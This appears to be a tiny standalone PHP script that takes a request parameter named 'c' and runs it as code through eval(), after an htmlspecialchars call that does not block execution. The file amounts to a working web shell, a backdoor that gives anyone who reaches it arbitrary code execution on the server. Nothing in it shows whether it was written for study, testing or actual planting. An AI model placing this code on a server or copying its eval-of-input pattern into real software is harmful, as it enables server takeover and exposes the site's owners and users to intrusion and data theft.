<?php
$c = htmlspecialchars($_POST['c']);
eval($c);
